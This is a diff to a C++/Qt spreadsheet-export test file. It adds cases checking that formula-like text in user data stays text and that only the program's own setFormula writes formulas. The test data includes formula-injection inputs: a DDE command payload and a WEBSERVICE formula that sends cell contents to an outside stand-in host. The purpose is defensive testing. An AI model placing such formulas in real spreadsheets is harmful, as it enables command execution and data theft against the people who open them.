@@ -100,8 +100,19 @@ QList<ValueCase> valueCases()
         {"escape-like text", Value(QStringLiteral("_x0041_")), CellType::Text, Value(QStringLiteral("_x0041_")), {},
          QStringLiteral("_x005F_x0041_")},
         {"too long text", Value(longText), CellType::Text, Value(longText.left(32767)), {}},
-        {"formula", Value(QStringLiteral("=if(G5>0,F5/G5,F5)")), CellType::Formula, Value(),
-         QStringLiteral("=if(G5>0,F5/G5,F5)")},
+        // Texts from the data that a spreadsheet program would take for a
+        // formula stay texts: only setFormula writes a formula.
+        {"text like a formula", Value(QStringLiteral("=if(G5>0,F5/G5,F5)")), CellType::Text,
+         Value(QStringLiteral("=if(G5>0,F5/G5,F5)")), {}},
+        {"sum typed as text", Value(QStringLiteral("=1+1")), CellType::Text, Value(QStringLiteral("=1+1")), {}},
+        {"hyperlink typed as text", Value(QStringLiteral("=HYPERLINK(\"http://example.com/x\",\"คลิก\")")),
+         CellType::Text, Value(QStringLiteral("=HYPERLINK(\"http://example.com/x\",\"คลิก\")")), {}},
+        {"web service typed as text", Value(QStringLiteral("=WEBSERVICE(\"http://example.com/?q=\"&A1)")),
+         CellType::Text, Value(QStringLiteral("=WEBSERVICE(\"http://example.com/?q=\"&A1)")), {}},
+        {"plus sign first", Value(QStringLiteral("+1+1")), CellType::Text, Value(QStringLiteral("+1+1")), {}},
+        {"minus sign first", Value(QStringLiteral("-2+3")), CellType::Text, Value(QStringLiteral("-2+3")), {}},
+        {"at sign first", Value(QStringLiteral("@SUM(A1:A2)")), CellType::Text, Value(QStringLiteral("@SUM(A1:A2)")),
+         {}},
         {"lone equals sign", Value(QStringLiteral("=")), CellType::Text, Value(QStringLiteral("=")), {}},
         {"dde link stays text", Value(QStringLiteral("=cmd|' /C calc'!A0")), CellType::Text,
          Value(QStringLiteral("=cmd|' /C calc'!A0")), {}},
@@ -180,6 +191,13 @@ private slots:
         open(sheet);
         sheet.SETCELLS(6, 3, QStringLiteral("เดิม")); // a value to be replaced
         sheet.SETCELLS(6, 3, input);
+        // A text also through the typed setter, over a formula of the
+        // program's own: the same cell as SETCELLS writes.
+        const bool isTextInput = input.typeId() == QMetaType::QString;
+        if (isTextInput) {
+            sheet.setFormula(7, 3, QStringLiteral("=C5+1"));
+            sheet.setText(7, 3, input.toString());
+        }
         QVERIFY(sheet.SETVISIBLE(false));
 
         Reader book(copyPath());
@@ -188,6 +206,54 @@ private slots:
         QCOMPARE(book.value(6, 3), stored);
         QCOMPARE(book.formula(6, 3), formula);
         QCOMPARE(book.numberFormat(6, 3), QStringLiteral("#,##0.00")); // the prepared cell keeps its style
+        if (isTextInput) {
+            QCOMPARE(book.type(7, 3), type);
+            QCOMPARE(book.value(7, 3), stored);
+            QCOMPARE(book.formula(7, 3), formula);
+        }
+    }
+
+    // The formulas that the program itself writes, with or without their
+    // "=", over a text or a number, are formulas for both readers; the
+    // workbook computes them when it opens.
+    void programFormulas_data()
+    {
+        QTest::addColumn<QString>("written");
+        QTest::addColumn<Value>("before");
+        QTest::addColumn<QString>("formula");
+        QTest::newRow("with its equals sign") << "=SUM(C5:C6)" << Value() << "=SUM(C5:C6)";
+        QTest::newRow("without it") << "C5*2" << Value() << "=C5*2";
+        QTest::newRow("over a text") << "=if(C5>0,C6/C5,C6)" << Value(QStringLiteral("ข้อความ"))
+                                     << "=if(C5>0,C6/C5,C6)";
+        QTest::newRow("over a number") << "=C5+C6" << Value(12.5) << "=C5+C6";
+    }
+
+    void programFormulas()
+    {
+        QFETCH(QString, written);
+        QFETCH(Value, before);
+        QFETCH(QString, formula);
+        ScriptedSeams ui;
+        SpreadsheetComponent sheet;
+        open(sheet);
+        if (before.isValid())
+            sheet.SETCELLS(8, 4, before);
+        sheet.setFormula(8, 4, written);
+        QVERIFY_THROWS_EXCEPTION(xlsx::Error, sheet.setFormula(8, 5, QStringLiteral("=")));
+        QVERIFY(sheet.SETVISIBLE(false));
+
+        Reader book(copyPath());
+        QVERIFY2(book.isOpen(), qPrintable(book.errorString()));
+        QCOMPARE(book.type(8, 4), CellType::Formula);
+        QCOMPARE(book.formula(8, 4), formula);
+        QVERIFY(book.fullCalcOnLoad());
+        OpenpyxlDump dump(copyPath());
+        if (!dump.available())
+            QSKIP(qPrintable(dump.skipReason()));
+        QVERIFY2(dump.ok(), qPrintable(dump.error()));
+        const QJsonObject cell = dump.cell(QStringLiteral("D8"));
+        QCOMPARE(cell.value(QStringLiteral("type")).toString(), QStringLiteral("f"));
+        QCOMPARE(cell.value(QStringLiteral("value")).toString(), formula);
     }
 
     // Every value kind at once, read by openpyxl.
@@ -394,7 +460,7 @@ private slots:
         for (int r = 7; r <= 10; ++r) {
             sheet.SETCELLS(r, 2, QStringLiteral("    ภาควิชา %1").arg(r));
             sheet.SETCELLS(r, 3, r * 100.25);
-            sheet.SETCELLS(r, 4, QStringLiteral("=C%1*2").arg(r));
+            sheet.setFormula(r, 4, QStringLiteral("=C%1*2").arg(r));
         }
         sheet.SETCELLSFONTBLOD(7, 5, false);
         sheet.GROUPROWS(7, 10); // departments under the faculty
